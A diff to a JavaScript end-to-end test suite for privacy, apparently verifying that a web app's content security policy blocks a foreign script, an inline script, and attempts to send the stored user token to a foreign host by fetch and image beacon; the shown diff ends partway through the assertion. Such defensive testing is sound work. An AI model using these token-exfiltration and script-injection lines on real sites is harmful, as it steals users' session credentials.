@@ -16,6 +16,7 @@ import {
   PASSWORD,
   SERVICE_PORT,
   signIn,
+  STATE_MS,
   takeViolation,
 } from './harness.mjs';
 
@@ -107,33 +108,36 @@ describe('privacy journeys', () => {
     await byTestId(page, 'tab-account').waitFor();
     const before = (await admin('GET', '/requests?path=/__none__')).last;
 
-    const outcome = await page.evaluate(async (foreign) => {
-      const token = localStorage.getItem('userToken');
-      const inject = (script) =>
-        new Promise((resolve) => {
-          script.onload = () => resolve('loaded');
-          script.onerror = () => resolve('refused');
-          document.head.appendChild(script);
-          // An inline script fires neither event.
-          setTimeout(() => resolve('no event'), 1000);
-        });
-      const foreignScript = document.createElement('script');
-      foreignScript.src = `${foreign}/steal.js`;
-      const inlineScript = document.createElement('script');
-      inlineScript.textContent = 'window.__injected = true;';
-      const sent = await fetch(`${foreign}/leak?t=${token}`).then(
-        () => 'sent',
-        () => 'refused',
-      );
-      const beacon = new Image();
-      beacon.src = `${foreign}/pixel.gif?t=${token}`;
-      return {
-        foreignScript: await inject(foreignScript),
-        inlineScript: await inject(inlineScript),
-        injectedRan: window.__injected === true,
-        fetch: sent,
-      };
-    }, FOREIGN);
+    const outcome = await page.evaluate(
+      async ([foreign, stateMs]) => {
+        const token = localStorage.getItem('userToken');
+        // An inline script fires neither event: a second tells it; a script file's event comes in time.
+        const inject = (script, ms) =>
+          new Promise((resolve) => {
+            script.onload = () => resolve('loaded');
+            script.onerror = () => resolve('refused');
+            document.head.appendChild(script);
+            setTimeout(() => resolve('no event'), ms);
+          });
+        const foreignScript = document.createElement('script');
+        foreignScript.src = `${foreign}/steal.js`;
+        const inlineScript = document.createElement('script');
+        inlineScript.textContent = 'window.__injected = true;';
+        const sent = await fetch(`${foreign}/leak?t=${token}`).then(
+          () => 'sent',
+          () => 'refused',
+        );
+        const beacon = new Image();
+        beacon.src = `${foreign}/pixel.gif?t=${token}`;
+        return {
+          foreignScript: await inject(foreignScript, stateMs),
+          inlineScript: await inject(inlineScript, 1000),
+          injectedRan: window.__injected === true,
+          fetch: sent,
+        };
+      },
+      [FOREIGN, STATE_MS],
+    );
 
     assert.deepEqual(outcome, {
       foreignScript: 'refused',
